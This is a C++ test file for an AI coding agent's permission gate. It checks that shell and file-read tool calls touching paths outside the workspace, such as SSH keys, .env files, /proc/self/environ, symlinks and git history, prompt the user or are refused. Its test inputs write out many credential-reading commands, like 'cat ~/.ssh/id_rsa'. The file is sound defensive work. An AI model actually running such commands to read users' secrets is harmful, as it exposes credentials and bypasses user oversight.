// The question about a read says what is read and why it is asked; the refusal where no one can
// be asked names the file in which a rule for it works.
TEST(GateTest, WhatAReadQuestionSays) {
  struct Case {
    std::string Name, Read;
    bool Secret;
    std::string Why;
  };
  const Case cases[] = {
      {"outside the project", "/srv/notes/plan.md", false, "reads /srv/notes/plan.md, outside the project"},
      {"a secret of the home", "/home/u/.ssh/id_ed25519", true,
       "reads ~/.ssh/id_ed25519, which holds credentials"},
      {"the home itself", "/home/u", false, "reads ~, outside the project"},
      {"a folder beside the home", "/home/uv/x", false, "reads /home/uv/x, outside the project"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.Name);
    Policy p = New("ask", {}, {}, {});
    p.Home = "/home/u";
    p.RulesFile = "/home/u/.config/penlark/config.toml";
    p.OutsideRead = [&](std::string_view, std::string_view) { return c.Read; };
    p.HoldsSecrets = [&](std::string_view real) { return c.Secret && real == c.Read; };
    auto approver = std::make_shared<FakeApprover>();
    approver->Reply = {false, false};
    Gate g = NewGate(p);
    g.Approver = approver;
    EXPECT_FALSE(g.Check(base::Context::Background(), "read_file", args("path", "x"), true).Allowed);
    EXPECT_EQ(approver->Whys, std::vector<std::string>{c.Why});
    EXPECT_EQ(ReadReason(c.Read, c.Secret, "/home/u"), c.Why);
    const CheckResult alone =
        NewGate(p).Check(base::Context::Background(), "read_file", args("path", "x"), true);
    EXPECT_EQ(alone.Reason, OutsideReadRefusal("read_file", c.Read, p.RulesFile));
  }
}

// A line the user approves sees a /tmp of its own where the sandbox is on: a question about a line
// that reads in the user's /tmp says it will not find the file there; read_file, another folder or
// no sandbox are asked as before.
TEST(GateTest, AReadInTheUsersTmpSaysTheLineWillNotSeeIt) {
  struct Case {
    std::string Name, Tool, Args;
    bool Private;
    std::string Why;
  };
  const Case cases[] = {
      {"a line, sandboxed", "bash", args("command", "cat /tmp/build.log"), true,
       "reads /tmp/build.log, outside the project" + std::string(kPrivateTmpNote)},
      {"a line, no sandbox", "bash", args("command", "cat /tmp/build.log"), false,
       "reads /tmp/build.log, outside the project"},
      {"read_file", "read_file", args("path", "/tmp/build.log"), true,
       "reads /tmp/build.log, outside the project"},
      {"a line elsewhere", "bash", args("command", "cat /srv/build.log"), true,
       "reads /srv/build.log, outside the project"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.Name);
    Policy p = New("ask", {}, {}, {});
    p.WorkDir = "/w";
    p.OutsideRead = [](std::string_view, std::string_view a) {
      return std::string(a).find("/tmp/") != std::string::npos ? std::string("/tmp/build.log")
                                                               : std::string("/srv/build.log");
    };
    p.PrivateTmp = [&](std::string_view real) { return c.Private && real.starts_with("/tmp/"); };
    auto approver = std::make_shared<FakeApprover>();
    approver->Reply = {true, false};
    Gate g = NewGate(p);
    g.Approver = approver;
    EXPECT_TRUE(g.Check(base::Context::Background(), c.Tool, c.Args, c.Tool != "bash").Allowed);
    EXPECT_EQ(approver->Whys, std::vector<std::string>{c.Why});
  }
}

// A line that only reads runs unasked only in the strict sandbox: where that does not start,
// it is a line like any other (asked, with the reason; passing where no one is asked, as every
// ask does there), while the rules the user wrote still allow what they name.
TEST(GateTest, NoStrictSandboxNoUnaskedLines) {
  struct Case {
    std::string Name;
    bool Works;
    std::vector<std::string> Allow;
    bool WithApprover;
    std::string Tool, Args;
    bool Asked, ReadOnly;
    Decision Want;  // the policy's own decision
  };
  const std::string status = args("command", "git status");
  const Case cases[] = {
      {"works", true, {}, true, "bash", status, false, true, Decision::Allow},
      {"does not work", false, {}, true, "bash", status, true, false, Decision::Ask},
      {"does not work, no one to ask", false, {}, false, "bash", status, false, false, Decision::Ask},
      {"does not work, a rule allows it",
       false,
       {"bash(git status*)"},
       true,
       "bash",
       status,
       false,
       false,
       Decision::Allow},
      {"does not work, a line that writes",
       false,
       {},
       true,
       "bash",
       args("command", "npm install"),
       true,
       false,
       Decision::Ask},
      {"does not work, a read tool",
       false,
       {},
       true,
       "read_file",
       args("path", "notes.md"),
       false,
       true,
       Decision::Allow},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.Name);
    Policy p = New("ask", c.Allow, {}, {});
    int started = 0;
    p.StrictShellWorks = [&] {
      ++started;
      return c.Works;
    };
    auto approver = std::make_shared<FakeApprover>();
    approver->Reply = {true, false};
    Gate g = NewGate(p);
    if (c.WithApprover) g.Approver = approver;
    const CheckResult r = g.Check(base::Context::Background(), c.Tool, c.Args, c.Tool != "bash");
    EXPECT_TRUE(r.Allowed);
    EXPECT_EQ(r.ReadOnlyAllowance, c.ReadOnly);
    EXPECT_EQ(approver->Calls.size(), c.Asked ? 1u : 0u);
    if (c.Asked && c.Args == status) {
      EXPECT_EQ(approver->Whys, std::vector<std::string>{std::string(kNoSandboxReason)});
    }
    EXPECT_EQ(p.Decide(c.Tool, c.Tool != "bash", c.Args), c.Want);
  }
}

// The question about a shell line that would run with no sandbox at all says so, after any other
// reason; a sandboxed line's question does not, nor is a read tool's changed.
TEST(GateTest, AnUnsandboxedLineSaysSoInItsQuestion) {
  struct Case {
    std::string Name, Tool, Args;
    bool Sandboxed, StrictWorks;
    std::string Why;
    std::string Own = "";  // the policy's own words for a reading line with no strict sandbox
  };
  const std::string install = args("command", "npm install");
  const std::string unsandboxed(kUnsandboxedReason);
  const Case cases[] = {
      {"sandboxed", "bash", install, true, true, ""},
      {"no sandbox", "bash", install, false, true, unsandboxed},
      {"no sandbox, a reading line", "bash", args("command", "git status"), false, false,
       std::string(kNoSandboxReason) + "; " + unsandboxed},
      {"no sandbox, a reading line, in the policy's words", "bash", args("command", "git status"), false,
       false, "bubblewrap is not installed; " + unsandboxed, "bubblewrap is not installed"},
      {"no strict sandbox, in the policy's words", "bash", args("command", "git status"), true, false,
       "the strict one does not start", "the strict one does not start"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.Name);
    Policy p = New("ask", {}, {}, {});
    p.NoStrictReason = c.Own;
    p.StrictShellWorks = [&] { return c.StrictWorks; };
    p.ShellSandboxed = [&] { return c.Sandboxed; };
    auto approver = std::make_shared<FakeApprover>();
    approver->Reply = {true, false};
    Gate g = NewGate(p);
    g.Approver = approver;
    EXPECT_TRUE(g.Check(base::Context::Background(), c.Tool, c.Args, false).Allowed);
    EXPECT_EQ(approver->Whys, std::vector<std::string>{c.Why});
  }
}

// Decide is the gate's decision: a call it allows passes unasked, one it asks about reaches the
// approver, one it denies is refused; bash lines included, which the gate reads no other way.
TEST(GateTest, DecideIsTheGatesDecision) {
  Policy p = New("ask", {"bash(npm run *)"}, {"bash(git push*)"}, {"bash(rm *)"});
  p.OutsideRead = [](std::string_view, std::string_view a) -> std::string {
    return Subject(a).starts_with("/outside") ? "/outside/x" : "";
  };
  const std::vector<std::pair<std::string, std::string>> calls = {
      {"bash", args("command", "git status")},
      {"bash", args("command", "cat notes.md | wc -l")},
      {"bash", args("command", "npm run build && git log")},
      {"bash", args("command", "npm install")},
      {"bash", args("command", "git push origin")},
      {"bash", args("command", "ls && rm -rf x")},
      {"bash", args("command", "cat /outside/x")},
      {"bash", R"({"other":"x"})"},
      {"read_file", args("path", "/outside/x")},
      {"write_file", args("path", "a.md")},
  };
  for (const auto& [tool, call] : calls) {
    SCOPED_TRACE(call);
    const bool read_only = tool == "read_file";
    auto approver = std::make_shared<FakeApprover>();
    approver->Reply = {true, false};
    Gate g = NewGate(p);
    g.Approver = approver;
    const CheckResult r = g.Check(base::Context::Background(), tool, call, read_only);
    const Decision seen = !r.Allowed                ? Decision::Deny
                          : approver->Calls.empty() ? Decision::Allow
                                                    : Decision::Ask;
    EXPECT_EQ(p.Decide(tool, read_only, call), seen);
  }
}

// A workspace with links out of it, a home with a key and another folder beside it.
class ShellReadTest : public testsupport::TempDirTest {
 protected:
  void SetUp() override {
    TempDirTest::SetUp();
    namespace fs = std::filesystem;
    fs::create_directories(path("ws/chapters"));
    fs::create_directories(path("home/.ssh"));
    fs::create_directories(path("other"));
    write("ws/notes.md", "x");
    write("ws/chapters/01.md", "x");
    write("home/.ssh/id_rsa", "KEY");
    write("other/.env", "TOKEN=x");
    write("other/notes.txt", "x");
    fs::create_symlink("../home/.ssh", path("ws/keys"));
    fs::create_symlink("../other/.env", path("ws/secret.md"));
    fs::create_symlink("/proc/self/environ", path("ws/e"));
    ws_ = fs::canonical(path("ws")).string();
    home_ = fs::canonical(path("home")).string();
    other_ = fs::canonical(path("other")).string();
  }

  // The read tools' answer: the real path when it lies outside the workspace.
  Policy policy(const std::string& mode, const std::vector<std::string>& allow,
                const std::vector<std::string>& deny) const {
    Policy p = New(mode, allow, {}, deny);
    p.WorkDir = ws_;
    p.Home = home_;
    p.OutsideRead = [ws = ws_](std::string_view tool, std::string_view a) -> std::string {
      if (tool != "read_file") return "";
      const std::string real = std::filesystem::weakly_canonical(Subject(a)).string();
      return real == ws || real.starts_with(ws + "/") ? "" : real;
    };
    return p;
  }

  std::string ws_, home_, other_;
};

// A reading line that names a file or folder outside the workspace, in any spelling, is asked
// with that real path and remembered as the read tools' rule; where no one can be asked it is
// refused with their text. A process's environment is outside wherever the roots are.
TEST_F(ShellReadTest, ReadsOutsideTheWorkspace) {
  const std::string key = home_ + "/.ssh/id_rsa", env = other_ + "/.env";
  struct Case {
    std::string Command;
    std::string Asked;  // the subject the approver is shown; empty: allowed without asking
    std::string Mode = "ask";
    std::vector<std::string> Allow = {}, Deny = {};
  };
  const std::vector<Case> cases = {
      {"cat notes.md", ""},
      {"grep -rn x . && cat chapters/*.md", ""},
      {"wc -l notes.md /dev/null", ""},
      {"cat ~/.ssh/id_rsa", key},
      {"head -n 3 $HOME/.ssh/id_rsa", key},
      {"cat \"$HOME/../other/.env\"", env},
      {"less ../other/.env", env},
      {"cat keys/id_rsa", key},
      {"cat keys/../.ssh/id_rsa", key},
      {"cat secret.md", env},
      {"cd .. && cat other/.env", env},
      {"cd ~ && ls", home_},
      {"cat < ~/.ssh/id_rsa", key},
      {"grep -r KEY ~/.ssh", home_ + "/.ssh"},
      {"echo ~/.ssh/*", home_ + "/.ssh"},
      {"git -C keys log", home_ + "/.ssh"},
      // A folder git is moved to is read from where it really leads, however it is spelled.
      {"git -C " + ws_ + " log", ""},
      {"git -C " + ws_ + "/chapters status", ""},
      {"git -C " + other_ + " log", other_},
      {"git -C " + ws_ + "/../other log", other_},
      {"git -C ../other log", other_},
      {"git --git-dir=" + other_ + " log", other_},
      // A file a sub-command's option names, however the option is written.
      {"git blame -S" + key + " notes.md", key},
      {"git blame -S " + key + " notes.md", key},
      {"git blame -wS" + key + " notes.md", key},
      {"git blame --contents=" + env + " notes.md", env},
      {"git grep -f" + key, key},
      {"git grep -nf" + key + " -- chapters", key},
      {"git ls-files -X" + key + " -o", key},
      {"git log -p -O" + env, env},
      {"git stash show -O" + env, env},
      // Tests in brackets read the files they test, as "test" does.
      {"[ -f notes.md ]", ""},
      {"[[ -d chapters && -r notes.md ]]", ""},
      {"[ -f ~/.ssh/id_rsa ]", key},
      {"[[ -r ../other/.env ]]", env},
      {"locate -d ~/.ssh/id_rsa x", key},
      {"whereis -B ~/.ssh -f id_rsa", home_ + "/.ssh"},
      {"cat e", "/proc/self/environ"},
      {"cat /proc/self/environ", "/proc/self/environ"},
      {"cat /proc/self/environ", "/proc/self/environ", "ask", {"bash=/proc/self/environ"}},
      {"cat ~/.ssh/id_rsa", "", "ask", {"bash=" + key}},
      {"cat keys/id_rsa && cat notes.md", "", "ask", {"bash(" + home_ + "/.ssh/*)"}},
      {"cat ~/.ssh/id_rsa", "", "allow"},
      {"cat ~/.ssh/id_rsa", "denied", "ask", {}, {"bash(cat *)"}},
      // Where a rule allows the other commands, a reading command still reads inside only.
      {"npm run build && cat notes.md", "", "ask", {"bash(npm run *)"}},
      {"npm run build && cat ~/.ssh/id_rsa",
       "npm run build && cat ~/.ssh/id_rsa",
       "ask",
       {"bash(npm run *)"}},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.Command + " [" + c.Mode + "]");
    const Policy p = policy(c.Mode, c.Allow, c.Deny);
    const bool outside = !c.Asked.empty() && c.Asked != "denied" && c.Asked != c.Command;
    // No one to ask: an outside read is refused with the read tools' text.
    Gate alone = NewGate(p);
    auto r = alone.Check(base::Context::Background(), "bash", args("command", c.Command), false);
    EXPECT_EQ(r.Allowed, c.Asked.empty() || (!outside && c.Asked != "denied"));
    EXPECT_EQ(r.Reason, c.Asked == "denied" ? std::string(kDeniedReason)
                        : outside           ? OutsideReadRefusal("bash", c.Asked)
                                            : "");
    // Someone to ask: shown the real path, which an "always" answer keeps.
    auto approver = std::make_shared<FakeApprover>();
    approver->Reply = {true, true};
    std::vector<std::string> remembered;
    Gate asked = NewGate(p);
    asked.Approver = approver;
    asked.OnRemember = [&](std::string rule) { remembered.push_back(std::move(rule)); };
    auto a = asked.Check(base::Context::Background(), "bash", args("command", c.Command), false);
    EXPECT_EQ(a.Allowed, c.Asked != "denied");
    if (c.Asked.empty() || c.Asked == "denied") {
      EXPECT_TRUE(approver->Calls.empty());
    } else {
      EXPECT_EQ(approver->Calls, std::vector<std::string>{"bash|" + c.Asked});
      EXPECT_EQ(remembered, std::vector<std::string>{"bash=" + c.Asked});
    }
  }
}

// Every path a line reads outside the workspace is judged on its own: a rule or a grant for one
// lets no other be read unasked. The question names them all, an "always" answer keeps a rule
// for each, and with those rules the next session runs the same line unasked.
TEST_F(ShellReadTest, EveryOutsidePathIsJudged) {
  const std::string key = home_ + "/.ssh/id_rsa", notes = other_ + "/notes.txt", env = other_ + "/.env";
  struct Case {
    std::string Command;
    std::vector<std::string> Saved;  // rules kept before
    std::vector<std::string> Asked;  // the paths asked about, in the order of the line
  };
  const std::vector<Case> cases = {
      {"cat ../other/notes.txt ~/.ssh/id_rsa", {}, {notes, key}},
      {"cat ../other/notes.txt ~/.ssh/id_rsa", {"bash=" + notes}, {key}},
      {"cat ~/.ssh/id_rsa ../other/notes.txt", {"bash=" + notes}, {key}},
      {"diff ../other/notes.txt ../other/.env", {"bash=" + notes}, {env}},
      {"cat ../other/notes.txt && grep -r x ~/.ssh", {"bash=" + notes}, {home_ + "/.ssh"}},
      {"cat ../other/notes.txt ~/.ssh/id_rsa", {"bash=" + notes, "bash=" + key}, {}},
      // A glob reads the files it names and lists the folder it names them from.
      {"cat ../other/*", {}, {notes, other_}},
      {"cat ../other/*", {"bash=" + notes}, {other_}},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.Command + " with " + std::to_string(c.Saved.size()) + " rules");
    const std::string call = args("command", c.Command);
    std::string subject = c.Asked.size() == 1 ? c.Asked[0] : "";
    for (size_t i = 0; c.Asked.size() > 1 && i < c.Asked.size(); ++i)
      subject += (i ? " '" : "'") + c.Asked[i] + "'";
    // No one to ask: refused, naming what no rule grants.
    const CheckResult alone =
        NewGate(policy("ask", c.Saved, {})).Check(base::Context::Background(), "bash", call, false);
    EXPECT_EQ(alone.Allowed, c.Asked.empty());
    EXPECT_EQ(alone.Reason, c.Asked.empty() ? "" : OutsideReadRefusal("bash", c.Asked));
    // Asked once about them all; "always" keeps a rule for each.
    auto approver = std::make_shared<FakeApprover>();
    approver->Reply = {true, true};
    std::vector<std::string> saved = c.Saved;
    Gate asked = NewGate(policy("ask", c.Saved, {}));
    asked.Approver = approver;
    asked.OnRemember = [&](std::string rule) { saved.push_back(std::move(rule)); };
    EXPECT_TRUE(asked.Check(base::Context::Background(), "bash", call, false).Allowed);
    EXPECT_EQ(approver->Calls,
              c.Asked.empty() ? std::vector<std::string>{} : std::vector<std::string>{"bash|" + subject});
    EXPECT_EQ(saved.size(), c.Saved.size() + c.Asked.size());
    // The next session, from the rules kept, runs the line without asking.
    const CheckResult next =
        NewGate(policy("ask", saved, {})).Check(base::Context::Background(), "bash", call, false);
    EXPECT_TRUE(next.Allowed) << next.Reason;
  }
}

// A grant for the session is kept by the subject of the question, as the controller keeps it:
// after one for a path, a line that reads that path and another is asked again.
TEST_F(ShellReadTest, AGrantForOnePathLetsNoOtherThrough) {
  class SessionApprover : public Approver {
   public:
    base::Result<Approval> Approve(const base::Context&, std::string_view tool, std::string_view subject,
                                   std::string_view, std::string_view) override {
      const std::string key = std::string(tool) + "|" + std::string(subject);
      if (Granted.insert(key).second) Asked.push_back(key);
      return Approval{true, false};
    }
    std::set<std::string> Granted;
    std::vector<std::string> Asked;
  };
  const std::string key = home_ + "/.ssh/id_rsa", notes = other_ + "/notes.txt";
  auto approver = std::make_shared<SessionApprover>();
  Gate g = NewGate(policy("ask", {}, {}));
  g.Approver = approver;
  for (const std::string line : {"cat ../other/notes.txt", "cat ../other/notes.txt ~/.ssh/id_rsa",
                                 "head -n 1 ../other/notes.txt", "cat ../other/notes.txt ~/.ssh/id_rsa"}) {
    EXPECT_TRUE(g.Check(base::Context::Background(), "bash", args("command", line), false).Allowed) << line;
  }
  EXPECT_EQ(approver->Asked,
            (std::vector<std::string>{"bash|" + notes, "bash|'" + notes + "' '" + key + "'"}));
}

// A line allowed because a rule grants what it reads outside the workspace (the rule an
// "always" answer saves) runs where that is visible, as after answering yes, not in the strict
// sandbox, which hides it; a line that reads only inside keeps the read-only allowance.
TEST_F(ShellReadTest, ALineARuleGrantsRunsWhereTheRuleLooks) {
  const std::string key = home_ + "/.ssh/id_rsa";
  struct Case {
    std::string Command;
    std::vector<std::string> Allow;
    bool ReadOnly;
  };
  const std::vector<Case> cases = {
      {"cat notes.md", {}, true},
      {"cat notes.md", {"bash=" + key}, true},
      {"cat ~/.ssh/id_rsa", {"bash=" + key}, false},
      {"cat keys/id_rsa && cat notes.md", {"bash(" + home_ + "/.ssh/*)"}, false},
      {"head -n 3 $HOME/.ssh/id_rsa", {"bash(" + home_ + "/*)"}, false},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.Command);
    // A new session's gate, from the saved rule.
    Gate g = NewGate(policy("ask", c.Allow, {}));
    g.Approver = std::make_shared<FakeApprover>();
    const CheckResult r = g.Check(base::Context::Background(), "bash", args("command", c.Command), false);
    EXPECT_TRUE(r.Allowed);
    EXPECT_EQ(r.ReadOnlyAllowance, c.ReadOnly);
    EXPECT_TRUE(static_cast<FakeApprover&>(*g.Approver).Calls.empty());
  }
}

// A book folder inside a larger repository, and a home that is itself a repository tracking a
// key: what git prints from a repository's history reaches past the folder and past what the
// sandbox hides, so a line that may print a file from outside the workspace asks as reading that
// file does, and one that may print a place of secrets asks about it.
class GitReadTest : public testsupport::TempDirTest {};

TEST_F(GitReadTest, GitPrintsNoFileFromOutsideTheWorkspaceUnasked) {
  namespace fs = std::filesystem;
  for (auto d : {"repo/.git", "repo/book/.hidden", "repo/dots/ssh", "repo/dots/tools"})
    fs::create_directories(path(d));
  for (auto f :
       {"repo/notes.txt", "repo/.npmrc", "repo/book/ch1.md", "repo/dots/ssh/id", "repo/dots/tools/a"})
    write(f, "x");
  fs::create_directory_symlink("dots/ssh", path("repo/.ssh"));
  const std::string top = fs::canonical(path("repo")).string();
  const std::string book = top + "/book", npmrc = top + "/.npmrc", ssh = top + "/.ssh";
  // The places of secrets as the read tools keep them: as written and as their real paths.
  const std::vector<std::string> secrets = {npmrc, ssh, top + "/dots/ssh"};
  auto within = [](const std::string& root, const std::string& p) {
    return p == root || p.starts_with(root + "/");
  };
  auto policy = [&](const std::string& ws) {
    Policy p = New("ask", {}, {}, {});
    p.WorkDir = ws;
    p.Home = ws;
    p.OutsideRead = [=](std::string_view tool, std::string_view a) -> std::string {
      if (tool != "read_file") return "";
      const std::string real = fs::weakly_canonical(Subject(a)).string();
      for (const auto& s : secrets) {
        if (within(s, real)) return real;
      }
      return within(ws, real) ? "" : real;
    };
    p.SecretBelow = [=](std::string_view real) -> std::string {
      for (const auto& s : secrets) {
        if (within(std::string(real), s)) return s;
      }
      return "";
    };
    return p;
  };
  struct Case {
    std::string WorkDir, Command;
    std::vector<std::string> Asked;  // empty: allowed without asking
  };
  // The whole repository, and the place of secrets it holds.
  const std::vector<std::string> whole = {top, npmrc};
  const std::vector<Case> cases = {
      // The book folder keeps its work: status, history without patches, what it holds.
      {book, "git status", {}},
      {book, "git status -sb", {}},
      {book, "git log --oneline -5", {}},
      {book, "git log --stat --format=%H", {}},
      {book, "git diff -- .", {}},
      {book, "git diff ch1.md", {}},
      {book, "git diff HEAD~1 HEAD -- ch1.md", {}},
      {book, "git log -p -- ch1.md", {}},
      {book, "git show HEAD -- .", {}},
      {book, "git show --stat", {}},
      {book, "git show HEAD:./ch1.md", {}},
      {book, "git grep -n x", {}},
      {book, "git grep x HEAD -- ch1.md", {}},
      {book, "git blame ch1.md", {}},
      {book, "git ls-files", {}},
      // A file of the repository outside the folder, however git is told of it.
      {book, "git show HEAD:notes.txt", {top + "/notes.txt"}},
      {book, "git show HEAD:../notes.txt", {top + "/notes.txt"}},
      {book, "git show :notes.txt", {top + "/notes.txt"}},
      {book, "git blame ../notes.txt", {top + "/notes.txt"}},
      // Patches or objects of the whole repository.
      {book, "git log -p", whole},
      {book, "git log --patch", whole},
      {book, "git log --pat", whole},
      {book, "git log -U1", whole},
      {book, "git log -p --full-diff -- ch1.md", whole},
      {book, "git log -L1,2:ch1.md", whole},
      {book, "git diff", whole},
      {book, "git diff main", whole},
      {book, "git show", whole},
      {book, "git show HEAD", whole},
      {book, "git show HEAD HEAD:./ch1.md", whole},
      {book, "git show 1a2b3c4", whole},
      {book, "git status -v", whole},
      {book, "git stash show", whole},
      {book, "git cat-file -p HEAD:book/ch1.md", whole},
      {book, "git grep x -- :/", whole},
      {book, "git grep x -- ':(top)'", whole},
      {book, "git grep x main", whole},
      // A home that is a repository tracking a key: no patch or file of a place of secrets.
      {top, "git status", {}},
      {top, "git log --oneline", {}},
      {top, "git log -p -- notes.txt", {}},
      {top, "git show HEAD:notes.txt", {}},
      {top, "git grep --cached x -- dots/tools", {}},
      {top, "git show HEAD:.npmrc", {npmrc}},
      {top, "git show HEAD:dots/ssh/id", {top + "/dots/ssh/id"}},
      {top, "git log -p", {npmrc}},
      {top, "git log -p -- dots", {top + "/dots/ssh"}},
      {top, "git grep -n x", {npmrc}},
      {top, "git diff -- .", {npmrc}},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.Command + " in " + c.WorkDir);
    const CheckResult r = NewGate(policy(c.WorkDir))
                              .Check(base::Context::Background(), "bash", args("command", c.Command), false);
    EXPECT_EQ(r.Allowed, c.Asked.empty()) << r.Reason;
    EXPECT_EQ(r.Reason, c.Asked.empty() ? "" : OutsideReadRefusal("bash", c.Asked));
  }
}

}  // namespace
}  // namespace penlark::permission
